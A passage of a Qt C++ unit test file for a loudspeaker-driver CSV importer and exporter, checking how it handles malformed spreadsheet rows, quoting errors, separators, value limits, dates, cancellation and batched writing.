            << minimal("A,B,6,40,0.4\n\"C, Ltd\",D,6") << true << "" << D{40} << S{}
            << S{"3|" + cutShort.arg(3)};
        QTest::newRow("a short row that is not the last is left out")
            << minimal("A,B,6,40\nC,D,6,41,0.4") << true << "" << D{41} << S{}
            << S{"2|4 cells, but the header has 5"};
        // With a line end after it, even a lone CR, a short last row gets the plain count reason:
        // the file did end a line there.
        QTest::newRow("a short last line with its line break is left out")
            << minimal("A,B,6,40\r") << true << "" << D{} << S{}
            << S{"2|4 cells, but the header has 5"};
        // A missing make or model leaves the row out, unlike most other empty cells.
        QTest::newRow("no make") << minimal(",B,6,40,0.4") << true << "" << D{} << S{}
                                 << S{"2|no make"};
        QTest::newRow("no model") << minimal("A,,6,40,0.4") << true << "" << D{} << S{}
                                  << S{"2|no model"};
        // A row's reasons are joined by "; ", make or model first, then fs.
        QTest::newRow("every reason, in order")
            << minimal(",B,6,abc,0.4\nA,,6,0,0.4") << true << "" << D{} << S{}
            << S{"2|no make; fs \"abc\" could not be read", "3|no model; fs must be > 0"};
        QTest::newRow("cells of a row left out raise no warning")
            << "make,model,Re,fs,Qts,date\nA,B,x,y,z,someday\nC,D,w,40,0.4,2024-01-01" << true << ""
            << D{40} << S{"3|re|w|could not be read"} << S{"2|fs \"y\" could not be read"};
        // Left-out rows do not disturb the order of the rows kept.
        QTest::newRow("valid rows around a left-out one keep their order")
            << minimal("A,a,6,30,0.4\nB,b,6,,0.4\nC,c,6,50,0.4") << true << "" << D{30, 50} << S{}
            << S{"3|fs must be > 0"};
    }
    void parseDriversCsv()
    {
        QFETCH(QString, text);
        QFETCH(bool, ok);
        QFETCH(QString, error);
        QFETCH(QList<double>, fs);
        QFETCH(QStringList, warnings);
        QFETCH(QStringList, skipped);
        // The global parseDriversCsv is called with :: because the slot has the same name.
        const CsvImportResult result = ::parseDriversCsv(text);
        QCOMPARE(result.ok, ok);
        QCOMPARE(result.error, error);
        QCOMPARE(result.drivers.size(), fs.size());
        for (int i = 0; i < fs.size(); ++i) {
            // fs values are compared within a small tolerance.
            COMPARE_NEAR(result.drivers.at(i).fs, fs.at(i), 1e-15, 0);
            // Every driver read is new: the id is -1 whatever the file held.
            QCOMPARE(result.drivers.at(i).id, -1);
            // Every driver kept must pass isValid, so the reader never returns one the rest of the
            // program would refuse.
            QVERIFY(result.drivers.at(i).isValid());
        }
        QStringList got;
        for (const CsvWarning& w : result.warnings)
            got << warningText(w);
        QCOMPARE(got, warnings);
        QStringList left;
        for (const CsvSkippedRow& r : result.skipped)
            left << skippedText(r);
        QCOMPARE(left, skipped);
    }

    // A row whose count of cells is not the header's cannot be matched to
    // its columns: one cell left out in the middle would move Qts into Qes
    // and every value after it one column back. Such a row is left out with
    // its line and both counts; a header of fewer columns, with rows to
    // match, is read as it is.
    void cellsAgainstTheHeader_data()
    {
        QTest::addColumn<QString>("text");
        // Drivers are compared by make, model, Qes, Qts and BL, the fields a shifted column would
        // change.
        QTest::addColumn<QStringList>("drivers"); // make|model|Qes|Qts|BL
        QTest::addColumn<QStringList>("skipped");
        using S = QStringList;
        // Record a fills the checked columns with values that differ, so a column read one place
        // off shows: Qes 0.45 beside Qts 0.41.
        DriverRecord a;
        a.make = QStringLiteral("A");
        a.model = QStringLiteral("trig1");
        a.date_measured = QDate(2024, 5, 7);
        a.Re = 6.1;
        a.fs = 40;
        a.Qms = 3.1;
        a.Qes = 0.45;
        a.Qts = 0.41;
        a.mms = 0.021;
        a.BL = 7.2;
        a.Le = 0.0012;
        a.notes = QStringLiteral("n1");
        // b copies a and changes model and Qes, so each record is told apart by both.
        DriverRecord b = a;
        b.model = QStringLiteral("trig2");
        b.Qes = 0.5;
        const S both{"A|trig1|0.45|0.41|7.2", "A|trig2|0.5|0.41|7.2"};
        const S onlyB{"A|trig2|0.5|0.41|7.2"};

        // The exported file with the cells of each line changed by edit.
        const QStringList exported = driversToCsv({a, b}).split(u'\n');
        // The export's first line gives the 36 names used to find column positions; driversToCsv
        // ends in LF, so the split's last piece is empty, which edited leaves out.
        const QStringList names = exported.first().split(u',');
        const auto edited = [&](const std::function<void(int line, QStringList& cells)>& edit,
                                bool lastLineBreak = true) {
            QStringList lines;
            for (int i = 0; i < exported.size() - 1; ++i) {
                QStringList cells = exported.at(i).split(u',');
                edit(i + 1, cells);
                lines << cells.join(u',');
            }
            // lastLineBreak false leaves the last row without its LF, the case read as a file cut
            // short.
            return lines.join(u'\n') + (lastLineBreak ? QStringLiteral("\n") : QString());
        };
        const auto onLine2 = [](const std::function<void(QStringList&)>& edit) {
            return [edit](int line, QStringList& cells) {
                if (line == 2)
                    edit(cells);
            };
        };
        // Qes's position in the header; removing or inserting a cell there shifts every later
        // value.
        const int qesAt = int(names.indexOf(QStringLiteral("Qes")));
        QVERIFY(qesAt > 0);

        // An unchanged export must read back both records with no left-out rows.
        QTest::newRow("every cell") << edited([](int, QStringList&) {}) << both << S{};
        // Removing Qes from row a would move Qts into Qes; the row is refused by count instead of
        // read as Qes 0.41.
        QTest::newRow("short by one in the middle")
            << edited(onLine2([&](QStringList& c) { c.removeAt(qesAt); })) << onlyB
            << S{"2|35 cells, but the header has 36"};
        QTest::newRow("short at the end") << edited(onLine2([](QStringList& c) { c.removeLast(); }))
                                          << onlyB << S{"2|35 cells, but the header has 36"};
        // An extra cell before Qes makes 37 against 36, refused the same way.
        QTest::newRow("long") << edited(onLine2([&](QStringList& c) {
            c.insert(qesAt, QStringLiteral("0.45"));
        })) << onlyB << S{"2|37 cells, but the header has 36"};
        QTest::newRow("short last line without its line break")
            << edited(
                   [](int line, QStringList& c) {
                       if (line == 3)
                           c.removeLast();
                   },
                   false)
            << S{"A|trig1|0.45|0.41|7.2"}
            << S{"3|the last line has no line break and 35 cells, but the header has 36: the "
                 "file may have been cut short"};
        // An older file without the datasheet columns Znom to Vd_cm3.
        const int znomAt = int(names.indexOf(QStringLiteral("Znom")));
        // Removing the 8 columns Znom to Vd_cm3 from the header and every row keeps the counts
        // equal, and Qes, Qts and BL come before Znom, so both records read as before.
        QTest::newRow("fewer header columns, rows to match")
            << edited([&](int, QStringList& c) { c.remove(znomAt, 8); }) << both << S{};
    }
    void cellsAgainstTheHeader()
    {
        QFETCH(QString, text);
        QFETCH(QStringList, drivers);
        QFETCH(QStringList, skipped);
        const CsvImportResult result = ::parseDriversCsv(text);
        QVERIFY(result.ok);
        QVERIFY(result.warnings.isEmpty());
        QStringList got;
        for (const DriverRecord& r : result.drivers)
            got << QStringList{r.make, r.model, QString::number(r.Qes), QString::number(r.Qts),
                               QString::number(r.BL)}
                       .join(u'|');
        QCOMPARE(got, drivers);
        QStringList left;
        for (const CsvSkippedRow& r : result.skipped)
            left << skippedText(r);
        QCOMPARE(left, skipped);
        // The stream reader takes the same rule.
        QCOMPARE(streamedResult(text, 1 << 16), streamedExpectation(text));
    }

    // What spreadsheets as users write them bring: stray quotes, cells that
    // outnumber the header, names the reader does not know, values no driver
    // can have; each named by the line of the file it is on.
    void spreadsheetFaults_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("error");
        QTest::addColumn<int>("headerLine");
        // Drivers are compared by make, model, Re, fs, Qts and Vas; unknown columns by name and
        // the name each resembles.
        QTest::addColumn<QStringList>("drivers"); // make|model|Re|fs|Qts|Vas
        QTest::addColumn<QStringList>("warnings");
        QTest::addColumn<QStringList>("skipped");
        QTest::addColumn<QStringList>("unknown"); // name|resembles
        using S = QStringList;
        // The six columns h names are the five required ones and Vas_m3.
        const QString h = QStringLiteral("make,model,Re,fs,Qts,Vas_m3\n");
        const QString b = QStringLiteral("B,X2,6,41,0.4,0.05\n"); // a good row
        const QString bDriver = QStringLiteral("B|X2|6|41|0.4|0.05");
        // The same refusal as in parseDriversCsv_data, filled for re.
        const QString missingRe = QStringLiteral("Column 're' not found in CSV header.\n"
                                                 "Expected format matches Corvane Export CSV.");

        // A quote inside a cell is plain text, so "Ac\"me" is one make and the rows after it read
        // normally.
        QTest::newRow("quote inside a make is text")
            << h + "Ac\"me,X1,6,40,0.4,0.05\n" + b + "C,X3,6,42,0.4,0.05\n"
            << "" << 1 << S{"Ac\"me|X1|6|40|0.4|0.05", bDriver, "C|X3|6|42|0.4|0.05"} << S{} << S{}
            << S{};
        // A quote closing an unquoted cell is text too.
        QTest::newRow("quote ending a cell is text")
            << h + "Aldenmoor,8\",6,40,0.4,0.05\n" + b << "" << 1
            << S{"Aldenmoor|8\"|6|40|0.4|0.05", bDriver} << S{} << S{} << S{};
        QTest::newRow("quoted cells keep doubled quotes and line breaks")
            << h + "\"Say \"\"hi\"\"\",\"X\nY\nZ\",6,40,0.4,0.05\nB,X2,x,41,0.4,0.05\n"
            << "" << 1 << S{"Say \"hi\"|X\nY\nZ|6|40|0.4|0.05", "B|X2|0|41|0.4|0.05"}
            << S{"5|re|x|could not be read"} << S{} << S{};
        // Blank then quote: the quote is text, the comma inside splits, and the row has 7 cells
        // against 6.
        QTest::newRow("quote after a blank is text, and splits the cell")
            << h + "A, \"X, 1\",6,40,0.4,0.05\n" + b << "" << 1 << S{bDriver} << S{}
            << S{"2|7 cells, but the header has 6"} << S{};

        // A decimal comma in Qts splits 5,6 into two cells, so the row is refused by count instead
        // of Qts read as 5 and Vas as 0.6.
        QTest::newRow("decimal comma: one cell too many")
            << h + "A,X1,6,45,5,0.6,0.05\n" + b << "" << 1 << S{bDriver} << S{}
            << S{"2|7 cells, but the header has 6"} << S{};
        // A spreadsheet pads rows, or the header, with empty cells: they move
        // no value and read as empty.
        QTest::newRow("trailing comma: an empty cell past the header")
            << h + "A,X1,6,40,0.4,0.05,\n" + b << "" << 1 << S{"A|X1|6|40|0.4|0.05", bDriver} << S{}
            << S{} << S{};
        // Cells past the header that are empty or blanks only are padding and do not count against
        // it.
        QTest::newRow("rows padded with empty cells, the header not")
            << h + "A,X1,6,40,0.4,0.05,, ,\n" + b + "C,X3,6,42,0.4,,,\n"
            << "" << 1 << S{"A|X1|6|40|0.4|0.05", bDriver, "C|X3|6|42|0.4|0"} << S{} << S{} << S{};
        // Nameless header columns past the named ones may have no cells in the rows.
        QTest::newRow("the header padded with empty cells, the rows not")
            << "make,model,Re,fs,Qts,Vas_m3,,,\nA,X1,6,40,0.4,0.05\n" + b << "" << 1
            << S{"A|X1|6|40|0.4|0.05", bDriver} << S{} << S{} << S{};
        // A value in a cell past the header is no padding: 8 cells against 6.
        QTest::newRow("a value past the header is no padding")
            << h + "A,X1,6,40,0.4,0.05,,7\n" + b << "" << 1 << S{bDriver} << S{}
            << S{"2|8 cells, but the header has 6"} << S{};
        // The header's 8 include two nameless columns, but the 5 cells stop before Vas_m3, so the
        // row is refused.
        QTest::newRow("a row short of a named column is no padding")
            << "make,model,Re,fs,Qts,Vas_m3,,\nA,X1,6,40,0.4\n" + b << "" << 1 << S{bDriver} << S{}
            << S{"2|5 cells, but the header has 8"} << S{};
        // A row refused by count raises no warnings for its bad cells.
        QTest::newRow("bad cells of a row with too many raise no warning")
            << h + "A,X1,x,45,5,0.6,0.05\n" + b << "" << 1 << S{bDriver} << S{}
            << S{"2|7 cells, but the header has 6"} << S{};
        // A row with neither make nor model is dropped without a reason even when its count is
        // wrong.
        QTest::newRow("nameless row with too many cells stays silent")
            << h + ",,6,40,0.4,0.05,x\n" + b << "" << 1 << S{bDriver} << S{} << S{} << S{};

        // Unknown names are reported with the known name they resemble, and their cells are not
        // used, so Vas stays 0.
        QTest::newRow("names without their unit resemble the format's")
            << "make,model,Re,fs,Qts,Vas,Sd,mms\nA,X1,6,40,0.4,45,0.02,0.03\n"
            << "" << 1 << S{"A|X1|6|40|0.4|0"} << S{} << S{}
            << S{"Vas|Vas_m3", "Sd|Sd_m2", "mms|mms_kg"};
        // Resemblance ignores case, blanks around, units and bracketed units: VAS_L and Vas (L)
        // both resemble Vas_m3.
        QTest::newRow("other units and cases resemble too")
            << "make,model,Re,fs,Qts, VAS_L ,Vas (L),xmax,Re_ohm\nA,X1,6,40,0.4,45,45,5,6\n"
            << "" << 1 << S{"A|X1|6|40|0.4|0"} << S{} << S{}
            << S{"VAS_L|Vas_m3", "Vas (L)|Vas_m3", "xmax|Xmax_mm", "Re_ohm|Re"};
        // An unknown name that resembles none has an empty resemblance; nameless columns are not
        // listed at all.
        QTest::newRow("names like none, and empty names")
            << "make,model,Re,fs,Qts,colour,,\nA,X1,6,40,0.4,red,,\n"
            << "" << 1 << S{"A|X1|6|40|0.4|0"} << S{} << S{} << S{"colour|"};
        // Known names match in any case and with blanks around, so none is listed as unknown.
        QTest::newRow("known names in any case are known")
            << " ID ,MAKE,Model,re,FS,qts,VAS_M3,Notes,Measured_By,DATE\nx,A,X1,6,40,0.4,0.05,,,\n"
            << "" << 1 << S{"A|X1|6|40|0.4|0.05"} << S{} << S{} << S{};
        // When a required column is missing, the unknown-columns list still names Re_ohm beside
        // Re, so both can be shown together.
        QTest::newRow("a missing column is named beside what resembles it")
            << "make,model,Re_ohm,fs,Qts\nA,X1,6,40,0.4\n"
            << missingRe << 1 << S{} << S{} << S{} << S{"Re_ohm|Re"};

        // Negative values import as 0 with a warning naming the lowercase column.
        QTest::newRow("negative values are impossible")
            << h + "A,X1,-6,40,0.4,-1\n"
            << "" << 1 << S{"A|X1|0|40|0.4|0"}
            << S{"2|re|-6|is negative", "2|vas_m3|-1|is negative"} << S{} << S{};
        // Values above the datasheet page's limits warn with the limit in the column's own unit
        // and import as 0.
        QTest::newRow("values above the datasheet page's fields")
            << h + "A,X1,201,40,101,1e308\n"
            << "" << 1 << S{"A|X1|0|40|0|0"}
            << S{"2|re|201|is above 200 Ω", "2|qts|101|is above 100",
                 "2|vas_m3|1e308|is above 99.999 m³"}
            << S{} << S{};
        // The limits are inclusive: exactly 200, 2000, 100 and 99.999 pass.
        QTest::newRow("the page's largest values pass")
            << h + "A,X1,200,2000,100,99.999\n"
            << "" << 1 << S{"A|X1|200|2000|100|99.999"} << S{} << S{} << S{};
        QTest::newRow("Qms up to the enclosure page's 500")
            << "make,model,Re,fs,Qts,Qms\nA,X1,6,40,0.4,500\nB,X2,6,40,0.4,500.5\n"
            << "" << 1 << S{"A|X1|6|40|0.4|0", "B|X2|6|40|0.4|0"} << S{"3|qms|500.5|is above 500"}
            << S{} << S{};
        // Le in H against the page's 100 mH, mms in kg against 2000 g, Sd in
        // m² against 5000 cm², Dd in m against 800 mm, Cms in m/N against
        // 10000 mm/N.
        QTest::newRow("bounds in the file's units")
            << "make,model,Re,fs,Qts,Le,mms_kg,Sd_m2,Dd_m,Cms\n"
               "A,X1,6,40,0.4,0.1,2,0.5,0.8,10\n"
               "B,X2,6,40,0.4,0.11,2.1,0.51,0.81,10.1\n"
            << "" << 1 << S{"A|X1|6|40|0.4|0", "B|X2|6|40|0.4|0"}
            << S{"3|dd_m|0.81|is above 0.8 m", "3|mms_kg|2.1|is above 2 kg",
                 "3|cms|10.1|is above 10 m/N", "3|sd_m2|0.51|is above 0.5 m²",
                 "3|le|0.11|is above 0.1 H"}
            << S{} << S{};
        // Zero means not known and is never warned about.
        QTest::newRow("zero stays 'not known'")
            << h + "A,X1,0,40,0,0\n"
            << "" << 1 << S{"A|X1|0|40|0|0"} << S{} << S{} << S{};
        // -0 is zero, not negative, and raises no warning.
        QTest::newRow("negative zero is zero")
            << h + "A,X1,6,40,0.4,-0\n"
            << "" << 1 << S{"A|X1|6|40|0.4|0"} << S{} << S{} << S{};
        // Zmax and f3 have no upper limit, so 1e300 passes; f3 below zero still warns.
        QTest::newRow("columns the page has no field for have no top")
            << "make,model,Re,fs,Qts,Vas_m3,Zmax,f3\nA,X1,6,40,0.4,0.05,1e300,-1\n"
            << "" << 1 << S{"A|X1|6|40|0.4|0.05"} << S{"2|f3|-1|is negative"} << S{} << S{};
        // fs outside 0 to 2000 Hz leaves the row out rather than importing 0.
        QTest::newRow("impossible fs leaves the row out")
            << h + "A,X1,6,2001,0.4,0.05\nC,X3,6,-40,0.4,0.05\n" + b << "" << 1 << S{bDriver} << S{}
            << S{"2|fs 2001 Hz is above 2000 Hz", "3|fs -40 Hz is negative"} << S{};

        // A quote that opens a cell and never closes would take every line
        // after it into that cell: the file is refused, naming the quote.
        const QString unclosed = QStringLiteral(
            "The quoted cell that opens on line %1 is never closed, so every line after it would "
            "be read into that one cell. The file may be damaged; nothing was imported.");
        QTest::newRow("a quote never closed in a row")
            << h + "A,X1,6,40,0.4,0.05\n\nB,\"X2,6,41,0.4,0.05\nC,X3,6,42,0.4,0.05\n"
            << unclosed.arg(4) << 0 << S{} << S{} << S{} << S{};
        QTest::newRow("a quote never closed after quoted line breaks")
            << h + "\"A\nB\",X1,6,40,0.4,0.05\r\nC,X3,6,42,0.4,\"0.05" << unclosed.arg(4) << 0
            << S{} << S{} << S{} << S{};
        QTest::newRow("a quote never closed in the header")
            << "make,\"model,Re,fs,Qts,Vas_m3\n" + b << unclosed.arg(1) << 0 << S{} << S{} << S{}
            << S{};
        QTest::newRow("a quote that opens the last character")
            << h + b + "C,\"" << unclosed.arg(3) << 0 << S{} << S{} << S{} << S{};

        QTest::newRow("blank lines before the header count")
            << "\n \r\n" + h + "A,X1,x,40,0.4,0.05\n"
            << "" << 3 << S{"A|X1|0|40|0.4|0.05"} << S{"4|re|x|could not be read"} << S{} << S{};
        QTest::newRow("CR, LF and CR LF each end one line")
            << "make,model,Re,fs,Qts,Vas_m3\rA,X1,6,40,0.4,0.05\r\n\r\nB,X2,y,41,0.4,0.05\n"
            << "" << 1 << S{"A|X1|6|40|0.4|0.05", "B|X2|0|41|0.4|0.05"}
            << S{"4|re|y|could not be read"} << S{} << S{};
        QTest::newRow("a row's line is where it starts")
            << h + "A,\"X\n\n1\",6,40,0.4,0.05\nB,X2,6,-41,0.4,0.05\n,X4,\"x\ny\",40,0.4,0.05\n"
            << "" << 1 << S{"A|X\n\n1|6|40|0.4|0.05"} << S{}
            << S{"5|fs -41 Hz is negative", "6-7|no make"} << S{};

        // Cells a spreadsheet separates by other characters than commas: the
        // refusal names the separator found and what the file needs. Excel's
        // "sep=," line says what is read anyway, and is passed over.
        const QString separated =
            QStringLiteral("The file's cells are separated by %1 (%2), but a driver file "
                           "separates them by commas, as Export CSV writes it. Save it from the "
                           "spreadsheet as CSV with commas between the cells (and a point as the "
                           "decimal separator); nothing was imported.");
        // A header with semicolons but no comma is refused, quoting its line as read.
        QTest::newRow("semicolons")
            << "id;make;model;date;Re;fs;Qts\n1;A;X1;;6;40,5;0,4\n"
            << separated.arg("semicolons",
                             "its header on line 1 reads \"id;make;model;date;Re;fs;Qts\"")
            << 1 << S{} << S{} << S{} << S{};
        QTest::newRow("tabs, after a blank line")
            << "\nmake\tmodel\tRe\tfs\tQts\tVas_m3\nA\tX1\t6\t40\t0.4\t0.05\n"
            << separated.arg("tabs", "its header on line 2 reads \"make→model→Re→fs→Qts→Vas_m3\"")
            << 2 << S{} << S{} << S{} << S{};
        // The quoted header is shown as the splitter reads it: the first cell's quote pair is
        // taken as quoting, and the other quotes stay.
        QTest::newRow("semicolons with quoted names")
            << "\"make\";\"model\";\"Re\";\"fs\";\"Qts\"\nA;X1;6;40;0,4\n"
            << separated.arg("semicolons",
                             "its header on line 1 reads \"make;\"model\";\"Re\";\"fs\";\"Qts\"\"")
            << 1 << S{} << S{} << S{} << S{};
        // A first line sep= followed by a separator states the separator, and one other than a
        // comma is refused with headerLine 0.
        QTest::newRow("Excel's sep=; line")
            << "sep=;\nmake;model;Re;fs;Qts\nA;X1;6;40;0,4\n"
            << separated.arg("semicolons", "its first line, \"sep=;\", says so") << 0 << S{} << S{}
            << S{} << S{};
        // SEP= in capitals is recognised, and the tab it names is quoted as it stands.
        QTest::newRow("Excel's sep= line with a tab")
            << "SEP=\t\nmake\tmodel\tRe\tfs\tQts\n"
            << separated.arg("tabs", "its first line, \"sep=\t\", says so") << 0 << S{} << S{}
            << S{} << S{};
        QTest::newRow("Excel's sep=, line is read past")
            << "sep=,\r\n" + h + "A,X1,x,40,0.4,0.05\n" + b << "" << 2
            << S{"A|X1|0|40|0.4|0.05", bDriver} << S{"3|re|x|could not be read"} << S{} << S{};
        // A header that has commas is read as a comma file, so the semicolon only yields an
        // unknown name and a missing make.
        QTest::newRow("a missing column with commas is no other separator")
            << "make;model,Re,fs,Qts\nA,X1,6,40,0.4\n"
            << QStringLiteral("Column 'make' not found in CSV header.\n"
                              "Expected format matches Corvane Export CSV.")
            << 1 << S{} << S{} << S{} << S{"make;model|make"};

        // A closing quote with text after it: the quotes do not pair up, and
        // the cell may have run on through the rows after it. The file is
        // refused, naming the line the cell opened on.
        const QString notes = QStringLiteral("make,model,Re,fs,Qts,notes\n");
        const QString stray = QStringLiteral(
            "The quoted cell that opens on line %1 has text after its closing quote%2, so its "
            "quotes do not pair up: a quote inside a quoted cell must be doubled, and a cell "
            "that only begins with a quote takes the lines after it into itself. The file may "
            "be damaged; nothing was imported.");
        const QString fiveDrivers = QStringLiteral("A,X1,6,40,0.4,fine\n"
                                                   "B,X2,6,41,0.4,\"Loud\n"
                                                   "C,X3,6,42,0.4,plain\n"
                                                   "D,X4,6,43,0.4,%1\n"
                                                   "E,X5,6,44,0.4,ok\n");
        QTest::newRow("a stray quote in a note runs to a later note")
            << notes + fiveDrivers.arg("\"Sealed 20 L\"")
            << stray.arg(QStringLiteral("3"), QStringLiteral(" on line 5")) << 0 << S{} << S{}
            << S{} << S{};
        QTest::newRow("a stray quote in a note runs to a later note with a comma")
            << notes + fiveDrivers.arg("\"Sealed, 20 L\"")
            << stray.arg(QStringLiteral("3"), QStringLiteral(" on line 5")) << 0 << S{} << S{}
            << S{} << S{};
        // Text after the closing quote on the same line adds no line to the message.
        QTest::newRow("text after a closing quote on its line")
            << h + "A,\"X1\" Pro,6,40,0.4,0.05\n" + b
            << stray.arg(QStringLiteral("2"), QStringLiteral("")) << 0 << S{} << S{} << S{} << S{};
        // A blank after a closing quote counts as text after it.
        QTest::newRow("a blank after a closing quote")
            << h + b + "\"A\" ,X1,6,40,0.4,0.05\n"
            << stray.arg(QStringLiteral("3"), QStringLiteral("")) << 0 << S{} << S{} << S{} << S{};
        // The same rule holds in the header.
        QTest::newRow("text after a closing quote in the header")
            << "\"make\"s,model,Re,fs,Qts,Vas_m3\n" + b
            << stray.arg(QStringLiteral("1"), QStringLiteral("")) << 0 << S{} << S{} << S{} << S{};
        // Quotes closing right before a comma, a CR LF or the end of the text pair up, and the
        // rows read normally.
        QTest::newRow("a closing quote before a comma, a line end or the end")
            << h + "\"A\",\"X1\",6,40,0.4,\"0.05\"\r\n\"B\",\"X2\",6,41,0.4,\"0.05\""
            << "" << 1 << S{"A|X1|6|40|0.4|0.05", "B|X2|6|41|0.4|0.05"} << S{} << S{} << S{};
    }
    void spreadsheetFaults()
    {
        QFETCH(QString, text);
        QFETCH(QString, error);
        QFETCH(int, headerLine);
        QFETCH(QStringList, drivers);
        QFETCH(QStringList, warnings);
        QFETCH(QStringList, skipped);
        QFETCH(QStringList, unknown);
        // The same through the whole text and through the stream.
        QString source = text;
        QTextStream in(&source, QIODevice::ReadOnly);
        // The whole-text reader and the stream reader with pieces of 5 characters must both meet
        // every expectation of the row.
        for (const CsvImportResult& result :
             {::parseDriversCsv(text), ::readDriversCsv(in, {}, 5)}) {
            // A refusal is told by ok being false with a non-empty error; a reading with problems
            // only in rows is still ok.
            QCOMPARE(result.ok, error.isEmpty());
            QCOMPARE(result.error, error);
            // headerLine is the line the header was found on, 0 when the file is refused.
            QCOMPARE(result.headerLine, headerLine);
            QStringList got;
            for (const DriverRecord& r : result.drivers) {
                QVERIFY(r.isValid());
                got << QStringList{r.make,
                                   r.model,
                                   QString::number(r.Re),
                                   QString::number(r.fs),
                                   QString::number(r.Qts),
                                   QString::number(r.Vas)}
                           .join('|');
            }
            QCOMPARE(got, drivers);
            got.clear();
            for (const CsvWarning& w : result.warnings)
                got << warningText(w);
            QCOMPARE(got, warnings);
            got.clear();
            for (const CsvSkippedRow& r : result.skipped)
                got << skippedText(r);
            QCOMPARE(got, skipped);
            got.clear();
            for (const CsvUnknownColumn& c : result.unknownColumns)
                got << c.name + '|' + c.resembles;
            QCOMPARE(got, unknown);
        }
    }

    // A file of one endless line, read from its bytes, can be stopped too.
    void readingALongLineCanBeStopped()
    {
        // Header plus one row whose notes cell never ends: 100000 characters with no line end.
        QByteArray bytes = "make,model,Re,fs,Qts,notes\nA,B,6,40,0.4,";
        bytes += QByteArray(100000, 'x');
        QBuffer buffer(&bytes);
        QVERIFY(buffer.open(QIODevice::ReadOnly));
        QTextStream in(&buffer);
        // keepGoing returns true for calls 1 to 9 and false on the tenth, so ten calls show the
        // reader asks between pieces of 16 characters even inside a line that never ends.
        int calls = 0;
        const CsvImportResult result = ::readDriversCsv(
            in, [&] { return ++calls < 10; }, 16);
        QCOMPARE(calls, 10);
        QVERIFY(result.cancelled);
        // A stopped reading keeps no driver, even one whose cells were complete.
        QVERIFY(result.drivers.isEmpty());
    }

    // Stopped between two pieces, the reading gives nothing but that it was.
    void readingCanBeStopped_data()
    {
        QTest::addColumn<int>("stopAt"); // the keepGoing call that says no
        // Call 1 comes before any text; the header is 21 characters, so with 16-character pieces
        // call 2 falls inside it; call 40 comes after several rows.
        QTest::newRow("before the first piece") << 1;
        QTest::newRow("inside the header") << 2;
        QTest::newRow("among the rows") << 40;
    }
    void readingCanBeStopped()
    {
        QFETCH(int, stopAt);
        // Every row has fs x and would be left out with a reason, so an empty skipped list shows a
        // stopped reading drops what it gathered.
        QString text = QStringLiteral("make,model,Re,fs,Qts\n");
        for (int i = 0; i < 100; ++i)
            text += QStringLiteral("A,X%1,6,x,0.4\n").arg(i);
        QTextStream in(&text, QIODevice::ReadOnly);
        int calls = 0;
        const CsvImportResult result = ::readDriversCsv(
            in, [&] { return ++calls < stopAt; }, 16);
        QCOMPARE(calls, stopAt);
        QVERIFY(result.cancelled);
        // A stopped reading is not ok yet has no error text, so the caller can tell stopping from
        // refusal.
        QVERIFY(!result.ok);
        QVERIFY(result.error.isEmpty());
        QVERIFY(result.drivers.isEmpty());
        QVERIFY(result.warnings.isEmpty());
        QVERIFY(result.skipped.isEmpty());
    }

    // The export written in batches is the whole text, and stops when told.
    void writingInBatches()
    {
        QList<DriverRecord> drivers;
        // 2500 records cycle through three richRecord seeds, enough for more than two batches.
        for (int i = 0; i < 2500; ++i)
            drivers << richRecord(i % 3);
        QString written;
        QTextStream out(&written);
        QList<qsizetype> steps;
        // The callback gets the count written after each batch; 2500 records give 1024, 2048 and
        // 2500, so batches hold 1024 records and the last is short.
        QVERIFY(::writeDriversCsv(out, drivers, [&](qsizetype n) {
            steps << n;
            return true;
        }));
        // The stream buffers, so it is flushed before its string is compared.
        out.flush();
        // Batched writing must give exactly driversToCsv's text, header included.
        QCOMPARE(written, driversToCsv(drivers));
        QCOMPARE(steps, (QList<qsizetype>{1024, 2048, 2500}));

        QString stopped;
        QTextStream partial(&stopped);
        // The callback says no at 2048, so the writer stops there and returns false.
        QVERIFY(!::writeDriversCsv(partial, drivers, [](qsizetype n) { return n < 2048; }));
    }

    void dates_data()
    {
        // Each row says whether the text has a date column, the date cell, the date read and how
        // many warnings arise.
        QTest::addColumn<bool>("dateColumn");
        QTest::addColumn<QString>("cell");
        QTest::addColumn<QDate>("date");
        QTest::addColumn<int>("warnings");
        QTest::newRow("ISO date") << true << "2023-05-07" << QDate(2023, 5, 7) << 0;
        // Blanks around an ISO date are trimmed before it is read.
        QTest::newRow("blanks around") << true << "  2023-05-07 " << QDate(2023, 5, 7) << 0;
        // An undated driver, as the export writes one, stays undated.
        QTest::newRow("empty is no date, silently") << true << "" << QDate() << 0;
        QTest::newRow("blanks only are no date") << true << "   " << QDate() << 0;
        // Without a date column the driver is undated and nothing is said.
        QTest::newRow("no date column is no date") << false << "" << QDate() << 0;
        // A date that cannot be read is imported as no date, and told.
        QTest::newRow("not a date") << true << "yesterday" << QDate() << 1;
        // 2023-02-30 has the ISO form but no such day, so it is refused like any other text.
        QTest::newRow("impossible day") << true << "2023-02-30" << QDate() << 1;
        // Only the ISO form reads; day.month.year, month/day/year and a spreadsheet's day number
        // each give one warning and no date.
        QTest::newRow("day.month.year") << true << "01.05.2024" << QDate() << 1;
        QTest::newRow("month/day/year") << true << "5/1/2024" << QDate() << 1;
        QTest::newRow("a spreadsheet's day number") << true << "45413" << QDate() << 1;
    }
    void dates()
    {
        QFETCH(bool, dateColumn);
        QFETCH(QString, cell);
        QFETCH(QDate, date);
        QFETCH(int, warnings);
        // The cell is quoted so blanks and slashes reach the date reader as written.
        const CsvImportResult result = ::parseDriversCsv(
            dateColumn ? QStringLiteral("make,model,Re,fs,Qts,date\nA,B,6,40,0.4,\"%1\"").arg(cell)
                       : QStringLiteral("make,model,Re,fs,Qts\nA,B,6,40,0.4"));
        QCOMPARE(result.drivers.size(), 1);
        QCOMPARE(result.drivers.first().date_measured, date);
        QCOMPARE(result.warnings.size(), warnings);
        if (warnings) {
            // The warning quotes the cell trimmed, as the reader saw it.
            QCOMPARE(result.warnings.first().value, cell.trimmed());
            QCOMPARE(result.warnings.first().problem, CsvWarning::NotADate);
        }
    }

    void textCells()
    {
        // make, model and measured_by are trimmed on reading; notes keep their blanks, as the
        // round trip needs.
        const CsvImportResult result = ::parseDriversCsv(QStringLiteral(
            "make,model,Re,fs,Qts,measured_by,notes\n  A  ,  B  ,6,40,0.4,  me  ,  kept  "));
        QCOMPARE(result.drivers.size(), 1);
        const DriverRecord& r = result.drivers.first();
        QCOMPARE(r.make, QStringLiteral("A"));
        QCOMPARE(r.model, QStringLiteral("B"));
        QCOMPARE(r.measured_by, QStringLiteral("me"));
        QCOMPARE(r.notes, QStringLiteral("  kept  "));
    }
